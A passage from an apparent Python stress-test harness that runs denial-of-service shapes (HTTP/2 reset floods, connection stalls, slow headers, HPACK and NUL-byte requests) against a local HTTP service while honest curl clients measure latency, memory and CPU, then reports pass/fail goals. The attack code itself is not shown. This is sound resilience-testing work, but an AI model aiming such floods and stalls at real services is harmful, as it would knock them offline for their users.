    waited, and curl's exit code, to tell how a failed one ended (7: not connected, 28: timed out,
    52: closed before any answer byte, 56: reset)."""
    proto = "--http2-prior-knowledge" if http2 else "--http1.1"
    try:
        r = subprocess.run(["curl", "-s", proto, "--interface", source, "--max-time", str(timeout),
                            "-o", out, "-w",
                            "%{http_code} %{time_total} %{time_connect} %{time_starttransfer}",
                            f"http://{HOST}:{PORT}{path}"],
                           capture_output=True, text=True, timeout=timeout + 5)
        code, seconds, connect, first = r.stdout.split()
        if timing is not None:
            timing[:] = [float(connect), float(first), r.returncode]
        return int(code), float(seconds)
    except (ValueError, subprocess.TimeoutExpired):
        return 0, float(timeout)


class Honest(threading.Thread):
    """A request on a fresh connection every 250 ms, HTTP/1.1 and h2c in turn, checked against the body
    fetched before the attack."""

    combos = [("/info/1", False), ("/tags/1", True), ("/tags/1", False), ("/info/1", True)]

    def __init__(self, references, work, source=HONEST_SOURCE, label="fresh"):
        super().__init__(daemon=True)
        self.references, self.work, self.source, self.label = references, work, source, label
        self.count = self.failures = self.late = 0
        self.max_seconds = 0.0
        self.failed = []
        self.late_ones = []
        self.stop = threading.Event()

    def run(self):
        self.t0 = time.monotonic()
        out = os.path.join(self.work, f"honest-{self.label}.body")
        i = 0
        next_at = time.monotonic()
        while not self.stop.is_set():
            path, http2 = self.combos[i % len(self.combos)]
            i += 1
            started = time.monotonic()
            timing = []
            code, seconds = fetch(path, http2, out, timeout=5, source=self.source, timing=timing)
            # curl's own clock when it answered; ours when it did not.
            seconds = seconds if code else time.monotonic() - started
            body = open(out, "rb").read() if code and os.path.exists(out) else None
            self.count += 1
            self.max_seconds = max(self.max_seconds, seconds)
            if code != 200 or body != self.references[path]:
                self.failures += 1
                if len(self.failed) < 5:
                    what = "wrong body" if code == 200 else f"status {code}"
                    if code == 0 and timing:
                        what += f" (curl exit {timing[2]})"
                    self.failed.append(f"{path} {'h2c' if http2 else 'HTTP/1.1'} at {started - self.t0:.1f} s: "
                                       f"{what}")
            elif seconds > 1.0:
                self.late += 1
                if len(self.late_ones) < 5 and timing:
                    self.late_ones.append(f"{path} {'h2c' if http2 else 'HTTP/1.1'} at "
                                          f"{started - self.t0:.1f} s: connected {timing[0]:.2f} s, "
                                          f"first byte {timing[1]:.2f} s, all {seconds:.2f} s")
            if os.path.exists(out):
                os.unlink(out)
            next_at += 0.25
            self.stop.wait(max(0.0, next_at - time.monotonic()))
            next_at = max(next_at, time.monotonic())


def wait_quiet(service, cap, sampler):
    """Until the service's CPU use stays under 2 % for a whole second; False when the cap came first."""
    end = time.monotonic() + cap
    history = []
    while time.monotonic() < end:
        if sampler.died or not service.alive():
            return False
        history.append((time.monotonic(), service.cpu()))
        # Keep one sample at least a second old, so that the window spans a whole second.
        while len(history) > 2 and history[1][0] <= history[-1][0] - 1.0:
            history.pop(0)
        if history[-1][0] - history[0][0] >= 1.0 and history[-1][1] - history[0][1] <= 0.02:
            return True
        time.sleep(0.1)
    return False


def run_shape(name, pid):
    raise_nofile()
    s = sizes()[name]
    service = Service(pid)
    settle = env_number("SETTLE_SECONDS", 10.0, float)
    quiet_cap = env_number("QUIET_CAP", 180.0, float)
    guard_kib = env_number("RSS_GUARD_MIB", 4096) * 1024
    honest_min = env_number("HONEST_MIN_SECONDS", 5.0, float)
    procs = s.get("procs", 1)
    work = tempfile.mkdtemp(prefix="vitae-hostile-")
    result = {"shape": name, "size": size_text(name, s)}

    references = {}
    for path in ("/info/1", "/tags/1"):
        out = os.path.join(work, "reference")
        code, _ = fetch(path, False, out)
        references[path] = open(out, "rb").read()
        code2, _ = fetch(path, True, out)
        if code != 200 or code2 != 200 or open(out, "rb").read() != references[path]:
            raise SystemExit(f"hostile: {path} does not answer the same 200 over both protocols before the attack")
        os.unlink(out)

    sampler = Sampler(service, guard_kib)
    wait_quiet(service, 10, sampler)
    result["idle_kib"] = service.status("VmRSS")
    result["fds_idle"] = service.fds()
    service.reset_peak()
    cpu0, t0 = service.cpu(), time.monotonic()
    sampler.start()
    # One honest client from an address of its own, one from the attackers' (a proxy's clients share one).
    same = many_addresses(s["addresses"])[0] if "addresses" in s else ATTACKER
    honests = [Honest(references, work), Honest(references, work, same, "same")]
    for h in honests:
        h.start()

    me = os.path.abspath(__file__)
    attackers = [subprocess.Popen([sys.executable, me, "attack", name, str(i), str(procs)], stdout=subprocess.PIPE,
                                  text=True) for i in range(procs)]
    outputs = []
    limit = time.monotonic() + 300  # every shape ends well within this; a stuck attacker is stopped
    for a in attackers:
        try:
            out, _ = a.communicate(timeout=max(1, limit - time.monotonic()))
            outputs.append(json.loads(out) if a.returncode == 0 and out.strip() else {"attacker_failed": 1})
        except subprocess.TimeoutExpired:
            a.kill()
            a.wait()
            outputs.append({"attacker_failed": 1})
    result["attack_seconds"] = round(time.monotonic() - t0, 1)
    result["attack"] = merge(outputs)

    quiet = wait_quiet(service, quiet_cap, sampler)
    result["quiet"] = quiet
    result["busy_seconds"] = round(time.monotonic() - t0, 1)
    # The honest client goes on while the service is still busy with what the attackers left behind, and
    # for a few seconds at least: a flood can be over in less than one.
    time.sleep(max(0.0, t0 + honest_min - time.monotonic()))
    for h in honests:
        h.stop.set()
        h.join()
        result["honest" if h.label == "fresh" else "honest_same"] = {
            "count": h.count, "failures": h.failures, "late": h.late, "max_ms": round(h.max_seconds * 1000),
            "failed": h.failed, "late_ones": h.late_ones}
    if service.alive():
        result["cpu_seconds"] = round(service.cpu() - cpu0, 2)
    deadline = time.monotonic() + settle
    while time.monotonic() < deadline and service.alive():
        time.sleep(0.1)
    alive = service.alive() and not sampler.died
    if alive:
        result["after_kib"] = service.status("VmRSS")
        result["fds_after"] = service.fds()
        result["hwm_kib"] = service.status("VmHWM")
    sampler.stop.set()
    sampler.join()
    result["peak_kib"] = max(sampler.peak_kib, result.get("hwm_kib", 0))
    result["guard_hit"] = sampler.guard_hit
    result["guard_mib"] = guard_kib // 1024
    result["alive"] = alive
    result["fds"] = sampler.fds
    os.rmdir(work)
    return result


# ---- the report ---------------------------------------------------------------------------------------------
def mib(kib):
    return "-" if kib is None else f"{kib / 1024:.0f}"


def fds_at(r, t):
    """The service's descriptor count nearest to the absolute time t."""
    if not r.get("fds"):
        return "-"
    return str(min(r["fds"], key=lambda sample: abs(sample[0] - t))[1])


def shape_figures(r):
    a = r["attack"]
    if a.get("attacker_failed"):
        return "an attacking process failed"
    if r["shape"] == "flood":
        return (f"{a.get('sent', 0)} streams sent, {a.get('reset', 0)} reset in {a.get('seconds', 0):.1f} s over "
                f"{a.get('connections', 0)} connections ({a.get('goaway', 0)} GOAWAY); {a.get('answered', 0)} "
                f"answered before their reset")
    if r["shape"] in ("h2-stall", "h1-stall"):
        return (f"{a.get('opened', 0)} opened in all, {a.get('closed_by_server', 0)} closed by the service, "
                f"{a.get('open_at_end', 0)} open at the end, {a.get('connect_errors', 0)} refused")
    if r["shape"] == "heads":
        o = a.get("open", {})
        marks = ["10.0", "29.0", "35.0"]
        h1 = "/".join(str(o.get("h1", {}).get(m, "-")) for m in marks)
        h2 = "/".join(str(o.get("h2", {}).get(m, "-")) for m in marks)
        body = "/".join(str(o.get("body", {}).get(m, "-")) for m in marks)
        fds = "/".join(fds_at(r, a["start"] + float(m)) if "start" in a and m in o.get("h1", {}) else "-"
                       for m in marks)
        return (f"open at 10/29/35 s: heads {h1}, prefaces {h2}, bodies {body}; service fds {fds} (idle {r['fds_idle']}, after "
                f"{r.get('fds_after', '-')}); connecting took {a.get('connect_seconds', 0):.1f} s, "
                f"{a.get('connect_errors', 0)} refused")
    if r["shape"] in ("idle", "idle-many"):
        return (f"{a.get('opened', 0)} opened, {a.get('first_answers', 0)} answered, {a.get('open_at_end', 0)} "
                f"still open at the end, {a.get('answered_again', 0)} answered again; service fds at most "
                f"{max((n for _, n in r.get('fds', [])), default='-')}")
    return ", ".join(f"{k.replace('_', ' ')} {round(v, 1) if isinstance(v, float) else v}" for k, v in a.items()
                     if not isinstance(v, (list, dict)))


def goals(r, s):
    """(goal, passed) for the goals that apply to the shape."""
    out = []
    alive = r["alive"]
    out.append(("peak RSS < 256 MiB", alive and r["peak_kib"] < 256 * 1024))
    for key, who in (("honest", "honest"), ("honest_same", "honest from the attackers' address")):
        h = r.get(key)
        if h is not None:
            out.append((f"{who}: all correct < 1 s", h["count"] > 0 and h["failures"] == 0 and h["late"] == 0))
    out.append(("RSS +10 s within 64 MiB of idle",
                alive and r.get("after_kib") is not None and r["after_kib"] - r["idle_kib"] <= 64 * 1024))
    a = r["attack"]
    if r["shape"] == "flood":
        out.append(("< 30 CPU-s", alive and r["quiet"] and r.get("cpu_seconds", 1e9) < 30))
    if r["shape"] == "heads":
        o = a.get("open", {})
        closed = all(o.get(k, {}).get("35.0") == 0 for k in ("h1", "h2", "body"))
        # One address holds at most its share of connections; each newcomer from it past that takes the
        # place of one of them: the honest client's, and the bodies', which come last and are answered
        # 413 at once.
        share = min(s["conns"] + s["h2_conns"] + s["body_conns"], PER_ADDRESS_CONNECTIONS)
        newcomers = max(0, s["conns"] + s["h2_conns"] + s["body_conns"] - PER_ADDRESS_CONNECTIONS)
        kept = (sum(o.get(k, {}).get("29.0", 0) for k in ("h1", "h2", "body")) >=
                share - 200 - min(newcomers, s["body_conns"]))
        out.append((f"heads open at 29 s (up to the address's {PER_ADDRESS_CONNECTIONS}), closed by 35 s",
                    alive and closed and kept))
    if r["shape"] == "idle":
        out.append(("all open after the silence", alive and a.get("open_at_end") == s["conns"] and
                    a.get("answered_again") == s["conns"]))
    if r["shape"] == "idle-h2":
        out.append(("all open after the silence", alive and a.get("open_at_end") == s["conns"]))
    if r["shape"] == "hpack":
        out.append(("< 5 CPU-s", alive and r["quiet"] and r.get("cpu_seconds", 1e9) < 5))
    if r["shape"] == "nul":
        statuses = a.get("statuses", {})
        out.append(("every one 400, none 5xx", alive and statuses == {"400": s["requests"]}))
        err = os.environ.get("HOSTILE_SERVICE_ERR")
        out.append(("no report per request", alive and err is not None and os.path.getsize(err) == 0))
    if r["shape"] == "h2-open-block":
        out.append(("every connection closed by 31 s", alive and a.get("open_at_end") == 0 and
                    a.get("latest_close_seconds", 99) <= 31))
    return out


def report(path):
    results = [json.loads(line) for line in open(path) if line.strip()]
    all_sizes = sizes()
    lines = ["| shape | idle RSS MiB | peak RSS MiB | RSS +10 s MiB | CPU s | busy s | honest, own address; "
             "attackers' address: n / failed / late / max ms | what the attack did | goals |", "|---|---:|---:|---:|---:|---:|---|---|---|"]
    notes = []
    for r in results:
        g = goals(r, all_sizes[r["shape"]])
        verdict = "pass" if all(ok for _, ok in g) else "FAIL: " + "; ".join(name for name, ok in g if not ok)
        h, hs = r["honest"], r.get("honest_same")
        cpu = r.get("cpu_seconds")
        cpu_text = "-" if cpu is None else f"{cpu:.1f}" + ("" if r["quiet"] else " (still busy)")
        peak = mib(r["peak_kib"]) + (f" (killed at the {r['guard_mib']} MiB guard)" if r["guard_hit"] else "")
        lines.append(f"| {r['shape']} | {mib(r['idle_kib'])} | {peak} | {mib(r.get('after_kib'))} | {cpu_text} | "
                     f"{r['busy_seconds']} | {h['count']} / {h['failures']} / {h['late']} / {h['max_ms']}"
                     + (f"; {hs['count']} / {hs['failures']} / {hs['late']} / {hs['max_ms']}" if hs else "") + " | "
                     f"{shape_figures(r)} | {verdict} |")
        if h["failed"]:
            notes.append(f"- {r['shape']}: honest failures, the first: {', '.join(h['failed'])}.")
        if hs and hs["failed"]:
            notes.append(f"- {r['shape']}: honest failures from the attackers' address, the first: "
                         f"{', '.join(hs['failed'])}.")
        if h.get("late_ones"):
            notes.append(f"- {r['shape']}: honest late, the first: {'; '.join(h['late_ones'])}.")
        if hs and hs.get("late_ones"):
            notes.append(f"- {r['shape']}: honest late from the attackers' address, the first: "
                         f"{'; '.join(hs['late_ones'])}.")
        if not r["alive"]:
            why = f"killed by the RSS guard of {r['guard_mib']} MiB" if r["guard_hit"] else "it died"
            notes.append(f"- {r['shape']}: the service did not survive the shape ({why}).")
    return "\n".join(lines + ([""] + notes if notes else []))


def main():
    cmd = sys.argv[1] if len(sys.argv) > 1 else ""
    if cmd == "attack":
        print(json.dumps(attack(sys.argv[2], int(sys.argv[3]), int(sys.argv[4]))))
    elif cmd == "shape":
        print(json.dumps(run_shape(sys.argv[2], int(sys.argv[3]))))
    elif cmd == "sizes":
        print("; ".join(f"{name}: {size_text(name, s)}" for name, s in sizes().items()))
    elif cmd == "report":
        print(report(sys.argv[2]))
    else:
        print(__doc__, file=sys.stderr)
        sys.exit(2)


if __name__ == "__main__":
    main()
